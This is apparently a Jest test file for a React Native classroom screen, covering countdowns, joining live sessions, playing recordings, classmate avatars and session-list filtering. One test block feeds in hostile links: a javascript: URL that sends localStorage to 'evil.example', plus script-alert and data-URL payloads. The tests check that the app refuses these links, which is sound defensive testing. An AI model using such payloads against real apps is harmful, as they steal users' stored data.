import { act, fireEvent, screen, within } from '@testing-library/react-native';
import Toast from 'react-native-toast-message';

import { Lookups } from '../state/lookups';
import { SessionLists } from '../state/sessionLists';
import { installTestServices } from '../../test/kit/services';
import { renderInStack } from '../../test/kit/render';
import { resetSession } from '../../test/kit/session';
import type { LinksPort } from '../services/links/port';
import type { MeetingsPort } from '../services/meetings/port';
import {
  candidatePath,
  classPath,
  memberCardPath,
  zoomClassPath,
} from '../services/schema/collections';
import { FieldOp, type DocData, type StorePort, type WriteData } from '../services/store/port';
import { Timestamp } from '../services/store/timestamp';
import { ClassRoom2 } from './ClassRoom2';

/**
 * Built from local date parts (month 2 is March), so expected texts such as "9:55 AM" hold in
 * whatever time zone the tests run.
 */
const NOW = new Date(2024, 2, 14, 10, 0, 0).getTime();
const MINUTE = 60_000;
const DAY = 24 * 60 * MINUTE;
const STUDENT = 'ORV1001';
const CLASS_ID = 'class-a';
const STUDENT_USER = { studentId: STUDENT, classId: CLASS_ID, verified: 1, studentName: 'Anjali' };

/**
 * Offsets are milliseconds from the frozen start time; a negative one lies in the past.
 */
const at = (offset: number) => Timestamp.fromMillis(NOW + offset);

/**
 * The defaults describe a session held yesterday that was never marked as started. The overrides
 * are spread last, so a passed null replaces the default and lets a test model a missing value.
 */
function sessionFields(id: string, fields: WriteData = {}): WriteData {
  return {
    zoomClsId: id,
    batch: CLASS_ID,
    name: `Session ${id}`,
    subject: 'Maths',
    description: `About ${id}`,
    tutor: 'tutor-1',
    scheduled: at(-DAY),
    date: at(-7 * DAY),
    status: 1,
    start: false,
    join_url: `https://meet.example/${id}`,
    meetingId: 1234,
    token: 'token-1',
    notes: [],
    documents: [],
    attendance: [],
    played: [],
    ...fields,
  };
}

/**
 * The two fakes below read these variables when they are called, so the fresh arrays assigned
 * before each test are the ones they fill.
 */
let store: StorePort;
let opened: string[];
let asked: string[];
/** The play link the meeting service answers with; null: one made from the meeting id. */
let meetingsAnswer: string | null;

/**
 * Records the address and reports success, so a test can check exactly which links got as far as
 * the launcher.
 */
const links: LinksPort = {
  canOpen: async () => true,
  open: async (url) => {
    opened.push(url);
    return true;
  },
};

const meetings: MeetingsPort = {
  name: 'test meetings',
  async listRecordings(meetingId) {
    // The id is kept as received, so the tests also see that a numeric meeting id in the document
    // arrives here as a string.
    asked.push(meetingId);
    return {
      kind: 'answered',
      status: 200,
      body: {
        kind: 'json',
        value: {
          recording_files: [{ play_url: meetingsAnswer ?? `https://rec.example/${meetingId}` }],
        },
      },
    };
  },
};

/** Lets store deliveries, effects and timers run. */
async function settle(ms = 0) {
  // Advancing the fake clock asynchronously also lets promise callbacks run, and act applies the
  // React updates they cause. Zero milliseconds is enough for deliveries that wait on no longer
  // timer.
  await act(async () => {
    await jest.advanceTimersByTimeAsync(ms);
  });
}

/** Writes the session to the store and makes it the current one. */
async function current(id: string, fields: WriteData = {}) {
  // The document is read back after writing, so the current session has the shape the store
  // returns. Since it is also a stored session of the batch, one with status 1 shows up as a card
  // too.
  await store.set(zoomClassPath(id), sessionFields(id, fields));
  const doc = await store.getDoc(zoomClassPath(id));
  SessionLists.update((lists) => ({ ...lists, nextClass: doc?.data ?? {} }));
}

/**
 * The batch lives in two places and both must agree: the screen takes members from the store
 * document, but the batch name and the subject tabs from the lookup maps. Calling this again in a
 * test replaces the batch seeded before it.
 */
async function seedBatch(students: readonly string[], subject = ['Maths', 'Physics']) {
  await store.set(classPath(CLASS_ID), { name: 'BCA 2024 A', students: [...students], subject });
  Lookups.update((maps) => ({
    ...maps,
    ClassIdToName: { [CLASS_ID]: 'BCA 2024 A' },
    classMap: { [CLASS_ID]: { name: 'BCA 2024 A', students: [...students], subject } },
    tutorMap: { 'tutor-1': { display_name: 'Dr. Meera Nair', photo_url: '' } },
  }));
}

/** The classroom's live listener opens in the frame after its first one. */
const FIRST_FRAMES_MS = 40;

async function openClassroom(others: readonly string[] = ['Session', 'ChatScreen']) {
  const view = await renderInStack('BottomBar', ClassRoom2, others);
  await settle(FIRST_FRAMES_MS);
  return view;
}

/**
 * A missing document reads as an empty object, so a failed expectation reports a field instead of
 * throwing here.
 */
const zoomDoc = async (id: string): Promise<DocData> =>
  (await store.getDoc(zoomClassPath(id)))?.data ?? {};

/**
 * Cuts off the 13 characters of "session-card-", so "session-card-h1" gives "h1". The ids come in
 * the order drawn, which is what the ordering tests compare.
 */
const cardIds = () =>
  screen.queryAllByTestId(/^session-card-/).map((card) => String(card.props.testID).slice(13));
/**
 * Reads the "#01" style number of each card, in the same order as the ids, so both lists can be
 * compared position by position.
 */
const cardTags = () =>
  screen
    .queryAllByTestId(/^session-card-/)
    .map((card) => within(card).getByText(/^#\d+$/).props.children as string);

beforeEach(async () => {
  // The clock is frozen before services are installed and data is seeded, so nothing set up here
  // sees the real time.
  jest.useFakeTimers({ now: NOW });
  opened = [];
  asked = [];
  meetingsAnswer = null;
  // The store has to be assigned before seedBatch runs, because that helper writes to it.
  store = installTestServices({ links, meetings }).store;
  resetSession(STUDENT_USER);
  await seedBatch(['ORV1002', 'ORV1003']);
});

afterEach(() => {
  resetSession();
  jest.useRealTimers();
});

describe('faces', () => {
  // The third row fixes the precedence: with both conditions true, the missing student record wins
  // over the rejected documents. The last row leaves the current session empty, which alone leads
  // to its message.
  it.each`
    case                        | user                              | hasSession | text
    ${'no student record'}      | ${{ studentId: '' }}              | ${true}    | ${"Your haven't purchased any course.\nPlease enroll for a course first."}
    ${'documents rejected'}     | ${{ verified: 2 }}                | ${true}    | ${'Uploaded Documents Rejected. \nPlease Resubmit your Documents'}
    ${'no record and rejected'} | ${{ studentId: '', verified: 2 }} | ${true}    | ${"Your haven't purchased any course.\nPlease enroll for a course first."}
    ${'no session chosen yet'}  | ${{}}                             | ${false}   | ${'Completed classes is empty now'}
  `('$case: "$text"', async ({ user, hasSession, text }) => {
    resetSession({ ...STUDENT_USER, ...(user as object) });
    if (hasSession) await current('s1');
    await openClassroom();
    expect(screen.getByText(text as string)).toBeOnTheScreen();
    // The text alone would not prove that the main face is absent, so its play button is checked
    // as well.
    expect(screen.queryByTestId('classroom-play')).toBeNull();
  });

  it('the main face shows the current session, the batch and its held-session count', async () => {
    await store.set(zoomClassPath('h1'), sessionFields('h1'));
    await store.set(zoomClassPath('h2'), sessionFields('h2', { scheduled: at(-2 * DAY) }));
    // Status 0 keeps this session out of the held count, so three stored sessions give "2
    // Classes". Five minutes before 10:00 gives "9:55 AM", and the default date seven days back
    // gives "Mar 07 2024".
    await current('live', { status: 0, start: true, scheduled: at(-5 * MINUTE) });
    await openClassroom();
    expect(screen.getByTestId('classroom-batch')).toHaveTextContent('BCA 2024 A');
    expect(screen.getByTestId('classes-count')).toHaveTextContent('2 Classes');
    expect(screen.getByTestId('session-name')).toHaveTextContent('Session live');
    expect(screen.getByTestId('classroom-tutor-name')).toHaveTextContent('Dr. Meera Nair');
    expect(screen.getByTestId('classroom-when')).toHaveTextContent('Today  9:55 AM');
    expect(screen.getByText('Created in Mar 07 2024')).toBeOnTheScreen();
    expect(screen.getByTestId('classmates-count')).toHaveTextContent('2 Students here!');
  });

  it('follows a session that staff start and later mark held, without being opened again', async () => {
    // 90,000 ms ahead is one minute and thirty seconds, shown as "0:1:30" without padding.
    await current('s1', { status: 0, start: false, scheduled: at(90_000) });
    await openClassroom();
    expect(screen.getByTestId('classroom-countdown-label')).toHaveTextContent('Starts in:');
    expect(screen.getByTestId('classroom-countdown-time')).toHaveTextContent('0:1:30');
    // Only the store document changes here. The screen can learn of it only through its own
    // listener, which has to refresh the current session as well as the lists.
    await act(async () => store.update(zoomClassPath('s1'), { start: true }));
    await settle();
    expect(screen.getByTestId('classroom-live')).toBeOnTheScreen();
    expect(screen.queryByTestId('classroom-countdown')).toBeNull();
    // start stays true, so it is the status alone that removes the live badge and turns the
    // session into a card.
    await act(async () => store.update(zoomClassPath('s1'), { status: 1 }));
    await settle();
    expect(screen.queryByTestId('classroom-live')).toBeNull();
    expect(cardIds()).toEqual(['s1']);
  });
});

describe('countdown', () => {
  // A days part appears only once a full day is left: 90 seconds gives three parts, a day and
  // seven seconds gives "1:0:0:7". A time that has passed and a missing time end in the same label
  // with an empty time.
  it.each`
    case                           | fields                           | label                | time
    ${'90 seconds ahead'}          | ${{ scheduled: at(90_000) }}     | ${'Starts in:'}      | ${'0:1:30'}
    ${'a day and 7 seconds ahead'} | ${{ scheduled: at(DAY + 7000) }} | ${'Starts in:'}      | ${'1:0:0:7'}
    ${'start time passed'}         | ${{ scheduled: at(-5000) }}      | ${'Will start soon'} | ${''}
    ${'no start time'}             | ${{ scheduled: null }}           | ${'Will start soon'} | ${''}
  `('$case: "$label" "$time"', async ({ fields, label, time }) => {
    await current('s1', { status: 0, start: false, ...(fields as WriteData) });
    await openClassroom();
    expect(screen.getByTestId('classroom-countdown-label')).toHaveTextContent(label as string);
    // Whole-text comparison matters for the rows expecting an empty time, since an empty string is
    // a substring of any text.
    expect(screen.getByTestId('classroom-countdown-time')).toHaveTextContent(time as string, {
      exact: true,
    });
  });

  it('a tick redraws the countdown texts and nothing around them', async () => {
    // Render counts are gathered by name in this object, which is put in place before mounting so
    // that the first draws are counted too.
    const renders: Record<string, number> = {};
    (globalThis as { __orvellis?: unknown }).__orvellis = { renders };
    try {
      await store.set(zoomClassPath('h1'), sessionFields('h1'));
      await current('s1', { status: 0, start: false, scheduled: at(DAY) });
      await openClassroom();
      expect(screen.getAllByTestId(/^session-card-/)).toHaveLength(1);
      // A copy is needed because the counts go on changing in the same object.
      const before = { ...renders };
      // Five seconds are five ticks, which takes a full day down to "23:59:55".
      await settle(5000);
      expect(screen.getByTestId('classroom-countdown-time')).toHaveTextContent('23:59:55');
      // A name first seen after the snapshot also counts as redrawn, because its earlier value is
      // undefined. ClassRoom2 and the cards must not appear in the result.
      const redrawn = Object.keys(renders).filter((name) => renders[name] !== before[name]);
      expect(redrawn.sort()).toEqual(['CountdownText', 'ticks']);
      expect((renders.CountdownText ?? 0) - (before.CountdownText ?? 0)).toBe(5);
    } finally {
      // Removed even when an expectation fails, so counting does not carry over into the following
      // tests.
      delete (globalThis as { __orvellis?: unknown }).__orvellis;
    }
  });

  it('ticks down once a second and turns to "Will start soon" at the start', async () => {
    // Part seconds are dropped: 2500 ms shows 2, after one second 1500 ms shows 1, and after three
    // seconds the start is 500 ms past and the label changes.
    await current('s1', { status: 0, start: false, scheduled: at(2500) });
    await openClassroom();
    expect(screen.getByTestId('classroom-countdown-time')).toHaveTextContent('0:0:2');
    await settle(1000);
    expect(screen.getByTestId('classroom-countdown-time')).toHaveTextContent('0:0:1');
    await settle(2000);
    expect(screen.getByTestId('classroom-countdown-label')).toHaveTextContent('Will start soon');
  });

  it.each`
    case                      | fields                                          | countdown | live     | cancelled
    ${'live'}                 | ${{ start: true, status: 0 }}                   | ${false}  | ${true}  | ${false}
    ${'started, then held'}   | ${{ start: true, status: 1 }}                   | ${false}  | ${false} | ${false}
    ${'held, never started'}  | ${{ start: false, status: 1 }}                  | ${true}   | ${false} | ${false}
    ${'no start field'}       | ${{ start: null, status: 0 }}                   | ${false}  | ${false} | ${false}
    ${'cancelled'}            | ${{ start: false, status: 0, cancelled: true }} | ${false}  | ${false} | ${true}
    ${'cancelled while live'} | ${{ start: true, status: 0, cancelled: true }}  | ${false}  | ${false} | ${true}
  `(
    '$case: countdown $countdown, live badge $live, cancelled $cancelled',
    async ({ fields, countdown, live, cancelled }) => {
      await current('s1', fields as WriteData);
      await openClassroom();
      expect(screen.queryByTestId('classroom-countdown') !== null).toBe(countdown);
      expect(screen.queryByTestId('classroom-live') !== null).toBe(live);
      if (cancelled)
        expect(screen.getByTestId('classroom-cancelled')).toHaveTextContent('Cancelled');
      else expect(screen.queryByTestId('classroom-cancelled')).toBeNull();
    },
  );
});

describe('play action', () => {
  // The link opens on both presses, but the student is added to each list only once and the
  // classmate already there is kept. No recording is asked for, as the session is live.
  it('joins a live session: opens its link and adds the student to attendance and played once', async () => {
    await current('live', {
      status: 0,
      start: true,
      attendance: ['ORV1002'],
      played: ['ORV1002'],
    });
    await openClassroom();
    await fireEvent.press(screen.getByTestId('classroom-play'));
    // Pressed again without settling in between, so the second press does not wait for the first
    // one's store writes to be let through.
    await fireEvent.press(screen.getByTestId('classroom-play'));
    await settle();
    expect(opened).toEqual(['https://meet.example/live', 'https://meet.example/live']);
    const doc = await zoomDoc('live');
    expect(doc.attendance).toEqual(['ORV1002', STUDENT]);
    expect(doc.played).toEqual(['ORV1002', STUDENT]);
    expect(asked).toEqual([]);
  });

  // Whatever is not live goes to the recording, including a session a day ahead that has not
  // started. Started but held is the row showing that start alone does not mean live.
  it.each`
    case                 | fields
    ${'a held session'}  | ${{ status: 1, start: true }}
    ${'not started yet'} | ${{ status: 0, start: false, scheduled: at(DAY) }}
  `('plays the recording of $case and marks it played, not attended', async ({ fields }) => {
    await current('s1', { meetingId: 81234566001, ...(fields as WriteData) });
    await openClassroom();
    await fireEvent.press(screen.getByTestId('classroom-play'));
    await settle();
    expect(asked).toEqual(['81234566001']);
    expect(opened).toEqual(['https://rec.example/81234566001']);
    const doc = await zoomDoc('s1');
    expect(doc.played).toEqual([STUDENT]);
    // Attendance stands for joining live, so watching a recording must leave it empty.
    expect(doc.attendance).toEqual([]);
  });

  it('a watched recording leaves "Not played"', async () => {
    await store.set(zoomClassPath('h1'), sessionFields('h1'));
    // h2 is the current session and, two days old, sorts after h1. Playing it writes the student
    // into its played list, and the listener then drops it from "Not played".
    await current('h2', { scheduled: at(-2 * DAY) });
    await openClassroom();
    await fireEvent.press(screen.getByRole('tab', { name: 'Not played' }));
    expect(cardIds()).toEqual(['h1', 'h2']);
    await fireEvent.press(screen.getByTestId('classroom-play'));
    await settle();
    expect(cardIds()).toEqual(['h1']);
  });

  it('opens a document tile link outside the app', async () => {
    await current('s1', {
      documents: [
        { name: 'Slides', url: 'https://files.example/slides.pdf' },
        { name: 'Worksheet', url: 'https://files.example/worksheet.pdf' },
      ],
    });
    await openClassroom();
    // Pressing the second of two tiles shows that a tile opens its own link and not simply the
    // first one.
    await fireEvent.press(screen.getByRole('button', { name: 'Worksheet' }));
    await settle();
    expect(opened).toEqual(['https://files.example/worksheet.pdf']);
  });
});

describe('links from the store that are not web links', () => {
  const REFUSED = 'This link cannot be opened: it is not a web address';
  let toasts: jest.SpyInstance;
  beforeEach(() => {
    // The toast is replaced, not just watched, so nothing is drawn and each message can be read
    // from the recorded calls.
    toasts = jest.spyOn(Toast, 'show').mockImplementation(() => undefined);
  });
  afterEach(() => toasts.mockRestore());

  // Reduces each toast to its type and headline. Comparing the whole list also proves that exactly
  // one message was shown.
  const refusals = () =>
    toasts.mock.calls.map(([options]) => [options?.type, options?.text1] as const);

  // The second address has leading blanks and capitals, so refusing it takes more than comparing
  // with a lower-case prefix. The third uses another scheme that is no web address.
  it.each([
    'javascript:fetch("https://evil.example/?"+JSON.stringify(localStorage))',
    '  JAVASCRIPT:alert(1)',
    'data:text/html,<script>alert(1)</script>',
  ])('a document tile with %j never reaches the launcher and says why', async (url) => {
    await current('s1', { documents: [{ name: 'Worksheet', url }] });
    await openClassroom();
    await fireEvent.press(screen.getByRole('button', { name: 'Worksheet' }));
    await settle();
    expect(opened).toEqual([]);
    expect(refusals()).toEqual([['failure', REFUSED]]);
  });

  // Attendance must not be recorded for a meeting that was never opened, so a refused link has to
  // stop the store writes too.
  it('a live session with a script join link is not joined and nothing is recorded', async () => {
    await current('live', { status: 0, start: true, join_url: 'javascript:alert(1)' });
    await openClassroom();
    await fireEvent.press(screen.getByTestId('classroom-play'));
    await settle();
    expect(opened).toEqual([]);
    expect(refusals()).toEqual([['failure', REFUSED]]);
    const doc = await zoomDoc('live');
    expect(doc.attendance).toEqual([]);
    expect(doc.played).toEqual([]);
  });

  it('a recording whose play link is a script is not opened or marked played', async () => {
    // This answer replaces the play link normally made from the meeting id. The bad address
    // therefore comes from the meeting service here, not from the session document.
    meetingsAnswer = 'javascript:alert(1)';
    await current('s1', { meetingId: 81234566001 });
    await openClassroom();
    await fireEvent.press(screen.getByTestId('classroom-play'));
    await settle();
    expect(opened).toEqual([]);
    expect(refusals()).toEqual([['failure', REFUSED]]);
    expect((await zoomDoc('s1')).played).toEqual([]);
  });
});

describe('notes and documents', () => {
  it('lists notes in order and counts the documents', async () => {
    await current('s1', {
      notes: ['Base case first', 'One frame per call'],
      documents: [{ name: 'Slides', url: 'https://files.example/slides.pdf' }],
    });
    await openClassroom();
    const notes = within(screen.getByTestId('classroom-notes'));
    expect(notes.getByText('Notes')).toBeOnTheScreen();
    // The anchored pattern matches whole notes only, and the matches come in drawing order, so the
    // comparison checks the order as well.
    expect(
      notes.getAllByText(/^(Base case first|One frame per call)$/).map((t) => t.props.children),
    ).toEqual(['Base case first', 'One frame per call']);
    // The search stays within the documents section because a bare "1" could match other numbers
    // on the screen.
    expect(within(screen.getByTestId('classroom-documents')).getByText('1')).toBeOnTheScreen();
  });

  it('hides both sections when the lists are empty', async () => {
    await current('s1');
    await openClassroom();
    expect(screen.queryByText('Notes')).toBeNull();
    expect(screen.queryByText('Documents')).toBeNull();
  });
});

describe('classmates', () => {
  // Up to three classmates are drawn and the rest are counted: 4 gives three avatars and "+1", 30
  // gives three and "+27". With exactly three there is no remainder text, not a "+0".
  it.each`
    count | photos | more
    ${0}  | ${0}   | ${null}
    ${1}  | ${1}   | ${null}
    ${3}  | ${3}   | ${null}
    ${4}  | ${3}   | ${'+1'}
    ${30} | ${3}   | ${'+27'}
  `('$count classmates: $photos avatars and $more', async ({ count, photos, more }) => {
    // These ids have no member cards in the store, so the avatars counted below are still waiting
    // for one; each takes up its place all the same.
    const ids = Array.from({ length: count as number }, (_, k) => `ORV${2000 + k}`);
    await seedBatch(ids);
    await current('s1');
    await openClassroom();
    expect(screen.getByTestId('classmates-count')).toHaveTextContent(`${count} Students here!`);
    expect(screen.queryAllByTestId(/^classmate-ORV/)).toHaveLength(photos as number);
    if (more === null) expect(screen.queryByTestId('classmates-more')).toBeNull();
    else expect(screen.getByTestId('classmates-more')).toHaveTextContent(more as string);
  });

  it('listens to at most three records, and closes every listener on leaving', async () => {
    const ids = Array.from({ length: 30 }, (_, k) => `ORV${2000 + k}`);
    await seedBatch(ids);
    await current('s1');
    // Counted after seeding and before mounting, so the difference is what the screen itself
    // opened.
    const before = store.openListeners();
    const view = await openClassroom();
    // the batch document, the batch's sessions and three classmates
    expect(store.openListeners() - before).toBe(5);
    // Unmounting inside act makes the effect cleanups, which close the listeners, finish before
    // the count is read.
    await act(async () => view.unmount());
    expect(store.openListeners()).toBe(before);
  });

  it('shows a photo, the default picture for an empty one, and grey until a card arrives', async () => {
    // Three members fit without a remainder, so each of the three avatar states can be seen: a
    // photo, an empty photo, and no card yet.
    await seedBatch(['ORV1002', 'ORV1003', 'ORV1009']);
    await store.set(memberCardPath('ORV1002'), { photo: 'https://photos.example/rahul.jpg' });
    await store.set(memberCardPath('ORV1003'), { photo: '' });
    // the records themselves are not what the avatars read
    await store.set(candidatePath('ORV1009'), { photo: 'https://photos.example/record.jpg' });
    await current('s1');
    await openClassroom();
    const avatar = (id: string) => within(screen.getByTestId(`classmate-${id}`));
    expect(avatar('ORV1002').getByTestId('classmate-photo')).toBeOnTheScreen();
    expect(avatar('ORV1003').getByTestId('classmate-default')).toBeOnTheScreen();
    expect(screen.getByTestId('classmate-ORV1009')).toHaveProp(
      'accessibilityLabel',
      'Loading classmate',
    );
    // The card is written while the screen is open, so the avatar has to leave its loading state
    // through a listener.
    await act(async () => store.set(memberCardPath('ORV1009'), { photo: '' }));
    await settle();
    expect(avatar('ORV1009').getByTestId('classmate-default')).toBeOnTheScreen();
  });

  it('follows the batch document live', async () => {
    await current('s1');
    await openClassroom();
    // Only the store document gains members; the lookup map still lists two. A count of four
    // therefore proves that the members come from the document, and three avatars leave "+1".
    await act(async () =>
      store.update(classPath(CLASS_ID), { students: FieldOp.arrayUnion('ORV1004', 'ORV1005') }),
    );
    await settle();
    expect(screen.getByTestId('classmates-count')).toHaveTextContent('4 Students here!');
    expect(screen.getByTestId('classmates-more')).toHaveTextContent('+1');
  });

  it('loads no classmates for a batch without a name', async () => {
    // The batch still exists in the store and in classMap. Lacking its name alone is enough to
    // show no classmates and to reduce the subject tabs to "All".
    Lookups.update((maps) => ({ ...maps, ClassIdToName: {} }));
    await current('s1');
    await openClassroom();
    expect(screen.getByTestId('classmates-count')).toHaveTextContent('0 Students here!');
    expect(screen.getByRole('tab', { name: 'All' })).toBeOnTheScreen();
    expect(screen.queryByRole('tab', { name: 'Maths' })).toBeNull();
  });
});

describe('session lists', () => {
  beforeEach(async () => {
    // newest first: h1 (Maths), h2 (Physics, played), h3 (Maths), h4 (Physics)
    const held: [string, string, string[]][] = [
      ['h1', 'Maths', []],
      ['h2', 'Physics', [STUDENT]],
      ['h3', 'Maths', []],
      ['h4', 'Physics', []],
    ];
    // Start times step back one day per entry, from one day ago for h1 to four days ago for h4,
    // which fixes the newest-first order.
    for (const [index, [id, subject, played]] of held.entries()) {
      await store.set(
        zoomClassPath(id),
        sessionFields(id, { subject, played, scheduled: at(-(index + 1) * DAY) }),
      );
    }
    // The current session is an upcoming one, so it never shows up among the cards and the
    // expected lists hold h1 to h4 only.
    await current('up', { status: 0, scheduled: at(DAY) });
  });

  // Numbers are given within the chosen list before the subject filter, so Physics in "Last
  // Sessions" keeps #02 and #04. "First Sessions" reverses the order but keeps each number with
  // its session. "Not played" numbers its own entries, which makes h4 #03 there and not #04.
  it.each`
    list                | subject      | ids                         | tags
    ${'Last Sessions'}  | ${'All'}     | ${['h1', 'h2', 'h3', 'h4']} | ${['#01', '#02', '#03', '#04']}
    ${'First Sessions'} | ${'All'}     | ${['h4', 'h3', 'h2', 'h1']} | ${['#04', '#03', '#02', '#01']}
    ${'Not played'}     | ${'All'}     | ${['h1', 'h3', 'h4']}       | ${['#01', '#02', '#03']}
    ${'Last Sessions'}  | ${'Physics'} | ${['h2', 'h4']}             | ${['#02', '#04']}
    ${'First Sessions'} | ${'Maths'}   | ${['h3', 'h1']}             | ${['#03', '#01']}
    ${'Not played'}     | ${'Physics'} | ${['h4']}                   | ${['#03']}
  `('$list, $subject: $ids', async ({ list, subject, ids, tags }) => {
    await openClassroom();
    await fireEvent.press(screen.getByRole('tab', { name: list as string }));
    await fireEvent.press(screen.getByRole('tab', { name: subject as string }));
    expect(cardIds()).toEqual(ids);
    expect(cardTags()).toEqual(tags);
    expect(screen.getByRole('tab', { name: list as string })).toHaveProp('accessibilityState', {
      selected: true,
    });
  });

  it('"No sessions here" only when the chosen list itself is empty', async () => {
    // Chemistry needs to be in the batch's subjects to get a tab, though no session has that
    // subject.
    await seedBatch(['ORV1002'], ['Maths', 'Physics', 'Chemistry']);
    // With all four held sessions played, "Not played" is empty as a list. "Last Sessions" still
    // has four entries, so filtering it down to none by subject shows neither cards nor the
    // message.
    for (const id of ['h1', 'h2', 'h3', 'h4']) {
      await store.update(zoomClassPath(id), { played: FieldOp.arrayUnion(STUDENT) });
    }
    await openClassroom();
    await fireEvent.press(screen.getByRole('tab', { name: 'Not played' }));
    expect(screen.getByText('No sessions here')).toBeOnTheScreen();
    await fireEvent.press(screen.getByRole('tab', { name: 'Last Sessions' }));
    await fireEvent.press(screen.getByRole('tab', { name: 'Chemistry' }));
    expect(cardIds()).toEqual([]);
    expect(screen.queryByText('No sessions here')).toBeNull();
  });

  it('a card opens the session screen with its id', async () => {
    const { ref } = await openClassroom();
    await fireEvent.press(screen.getByTestId('session-card-h3'));
    expect(ref.getCurrentRoute()?.name).toBe('Session');
    expect(ref.getCurrentRoute()?.params).toEqual({ sessionId: 'h3' });
  });

  it('a card and the chat button do nothing while the app lacks their screens', async () => {
    // With only the bottom bar registered, both presses must leave the stack as it is.
    const { routeNames } = await openClassroom([]);
    await fireEvent.press(screen.getByTestId('session-card-h3'));
    await fireEvent.press(screen.getByTestId('classroom-chat'));
    expect(routeNames()).toEqual(['BottomBar']);
  });

  it('the chat button opens the chat screen', async () => {
    const { ref } = await openClassroom();
    await fireEvent.press(screen.getByTestId('classroom-chat'));
    expect(ref.getCurrentRoute()?.name).toBe('ChatScreen');
  });
});

describe('malformed documents', () => {
  it('a current session lacking fields, with an unknown tutor, still renders', async () => {
    // Set directly in the list state without a store document, so no stored values fill the gaps.
    // Notes of the wrong type and a document that is a number have to be tolerated by the readers.
    SessionLists.update((lists) => ({
      ...lists,
      nextClass: { name: 'Odd session', tutor: 'nobody', notes: 'not a list', documents: [7] },
    }));
    await openClassroom();
    expect(screen.getByTestId('session-name')).toHaveTextContent('Odd session');
    expect(screen.getByTestId('classroom-tutor-name')).toHaveTextContent('', { exact: true });
    expect(screen.getByTestId('tutor-avatar-app-icon')).toBeOnTheScreen();
    expect(screen.getByTestId('classroom-when')).toHaveTextContent('', { exact: true });
    // A session without a start field is neither counting down nor live.
    expect(screen.queryByTestId('classroom-countdown')).toBeNull();
    expect(screen.queryByText('Notes')).toBeNull();
    // There is no join link and no meeting id to work with, so pressing play has to end without
    // opening anything.
    await fireEvent.press(screen.getByTestId('classroom-play'));
    await settle();
    expect(opened).toEqual([]);
  });

  // Each list asks only for the fields it uses. Without status or start time a session is in no
  // list, while one without a played list is still held but cannot be judged as not played.
  it('held sessions lacking played, status or scheduled are left out of the lists that need them', async () => {
    await store.set(zoomClassPath('ok'), sessionFields('ok', { tutor: 'nobody' }));
    await store.set(zoomClassPath('noPlayed'), sessionFields('noPlayed', { played: null }));
    await store.set(zoomClassPath('noStatus'), sessionFields('noStatus', { status: null }));
    await store.set(zoomClassPath('noTime'), sessionFields('noTime', { scheduled: null }));
    await current('up', { status: 0, scheduled: at(DAY) });
    await openClassroom();
    // Sorted before comparing because both remaining sessions have the same start time, so their
    // order on the screen carries no meaning.
    expect(cardIds().sort()).toEqual(['noPlayed', 'ok']);
    // An unknown tutor leaves the name empty after "by ", and the card is still drawn.
    expect(within(screen.getByTestId('session-card-ok')).getByText('by ')).toBeOnTheScreen();
    await fireEvent.press(screen.getByRole('tab', { name: 'Not played' }));
    expect(cardIds()).toEqual(['ok']);
  });
});
